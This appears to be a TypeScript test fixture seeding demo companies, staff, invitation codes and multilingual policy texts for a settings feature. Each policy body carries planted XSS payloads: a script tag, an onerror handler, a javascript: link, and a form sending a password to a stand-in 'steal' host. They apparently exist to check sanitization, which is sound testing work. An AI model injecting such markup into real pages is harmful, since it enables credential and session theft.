/*
 * Provides the companies, people and accounts for trying out company settings, along with the
 * invitation codes and legal texts. The fixed records are built once on load with the shared demo
 * builders, and seedSettings returns the remaining data as new objects on each call. Account,
 * employee and note belong together through the email made from one localpart, so renaming one
 * means renaming all three.
 */
import { demoAccount, demoCompany, demoEmployee } from './accounts.ts'
import type { Account, Company, Employee, Office, SettingsData } from './types.ts'

// Company settings, invitations, legal texts and support (ids 56000–56999): an owner with an
// office and an active invitation code, an administrator of a company with neither, one with an
// inactive code, one of a corVane group, and an employee the settings are not for.

export const SETTINGS_COMPANY_ID = 56000
export const SETTINGS_EMPTY_COMPANY_ID = 56100
export const SETTINGS_INACTIVE_COMPANY_ID = 56200
export const SETTINGS_CORVANE_COMPANY_ID = 56300
export const SETTINGS_OFFICE_ID = 56000

/**
 * The notes repeat values set further down, such as the codes and the 150 m radius, as plain text,
 * so a change there has to be made here too.
 */
export const settingsNotes: Record<string, string> = {
  'settings@demo.test':
    'owner 56001 of Demo Settings Company: /settings with the office "Settings Office Sol" (150 m), /invite with the active code "SET56000"',
  'settings-new@demo.test':
    'administrator 56101 of Demo Settings New Company: no office (the first save creates it) and no invitation code',
  'settings-inactive@demo.test':
    'administrator 56201 of Demo Settings Inactive Company, whose invitation code "SET56200" is inactive',
  'settings-corvane@demo.test':
    'administrator 56301 of Demo Settings Group Company, in the corVane group 11: no HR view switch',
  'settings-staff@demo.test': 'employee 56002 of Demo Settings Company: no settings or invitations',
}

export const settingsAccounts: Account[] = [
  'settings',
  'settings-new',
  'settings-inactive',
  'settings-corvane',
  'settings-staff',
].map(demoAccount)

/**
 * Without a third argument the company forms its own group, with groupId equal to its id.
 */
const company = (id: number, name: string, groupId = id): Company =>
  demoCompany({
    id,
    name,
    groupId,
    configurations: { EmployeeSelfManagementCheck: false, DisableNotification: false },
    modules: { check: 0, day_off: 0 },
    permissionVisibilities: { employee_view_signings: true, whosin: true, coworkers: true },
  })

export const settingsCompanies: Company[] = [
  company(SETTINGS_COMPANY_ID, 'Demo Settings Company'),
  company(SETTINGS_EMPTY_COMPANY_ID, 'Demo Settings New Company'),
  company(SETTINGS_INACTIVE_COMPANY_ID, 'Demo Settings Inactive Company'),
  company(SETTINGS_CORVANE_COMPANY_ID, 'Demo Settings Group Company', 11),
]

/**
 * The other three companies have no office here, so person() gives their people a null officeId.
 */
export const settingsOffices: Office[] = [
  {
    id: SETTINGS_OFFICE_ID,
    companyId: SETTINGS_COMPANY_ID,
    name: 'Settings Office Sol',
    address: 'Puerta del Sol 1, Madrid',
    latitude: 40.4168,
    longitude: -3.7038,
    radio: 150,
  },
]

/**
 * The role sets three fields that must fit together: an owner gets isAdmin true, highestRole
 * 'owner' and roleType 'admin', while an employee gets false and 'employee' twice. roleType has no
 * separate value for owners.
 */
const person = (
  id: number,
  localpart: string,
  companyId: number,
  firstName: string,
  role: 'owner' | 'admin' | 'employee',
): Employee =>
  demoEmployee({
    id,
    email: `${localpart}@demo.test`,
    companyId,
    firstName,
    lastName: 'Ajustes',
    isAdmin: role !== 'employee',
    highestRole: role,
    roleType: role === 'employee' ? 'employee' : 'admin',
    officeId: companyId === SETTINGS_COMPANY_ID ? SETTINGS_OFFICE_ID : null,
  })

export const settingsEmployees: Employee[] = [
  person(56001, 'settings', SETTINGS_COMPANY_ID, 'Olivia', 'owner'),
  person(56002, 'settings-staff', SETTINGS_COMPANY_ID, 'Emilio', 'employee'),
  person(56101, 'settings-new', SETTINGS_EMPTY_COMPANY_ID, 'Nora', 'admin'),
  person(56201, 'settings-inactive', SETTINGS_INACTIVE_COMPANY_ID, 'Ines', 'admin'),
  person(56301, 'settings-corvane', SETTINGS_CORVANE_COMPANY_ID, 'Carmen', 'owner'),
]

/** The policy texts carry a planted script, handler, script link and form: none may run. */
const policy = (title: string, lang: string) =>
  `<h1>${title}</h1><p data-policy-lang>${lang}</p>` +
  '<p>These terms explain how the service works. <strong>Read them carefully.</strong></p>' +
  '<script>window.__policyScriptRan = true</script>' +
  '<img src="x" onerror="window.__policyScriptRan = true">' +
  '<a href="javascript:window.__policyScriptRan = true" data-policy-link>More</a>' +
  '<form action="https://example.invalid/steal"><input name="password"></form>'

/**
 * Full tags and bare codes are both listed, so 'en' and 'en-GB' each have a text of their own. The
 * language is printed in the body, which shows which one was served.
 */
const LANGUAGES = ['es-ES', 'en-GB', 'en', 'es', 'ca-ES', 'en-US']

export function seedSettings(): SettingsData {
  const policies: SettingsData['policies'] = []
  // Six languages with two types give twelve policies, one for each pair of type and lang.
  for (const lang of LANGUAGES) {
    policies.push({ type: 'generalTermsApp', lang, body: policy('General conditions', lang) })
    policies.push({ type: 'CookiesApp', lang, body: policy('Cookies policy', lang) })
  }
  // Companies 56100 and 56300 have no entry among the codes, which is the case of a company
  // without an invitation. Support requests start empty.
  return {
    invitationCodes: [
      { id: 56000, companyId: SETTINGS_COMPANY_ID, code: 'SET56000', status: 'active' },
      { id: 56200, companyId: SETTINGS_INACTIVE_COMPANY_ID, code: 'SET56200', status: 'inactive' },
    ],
    policies,
    supportRequests: [],
  }
}
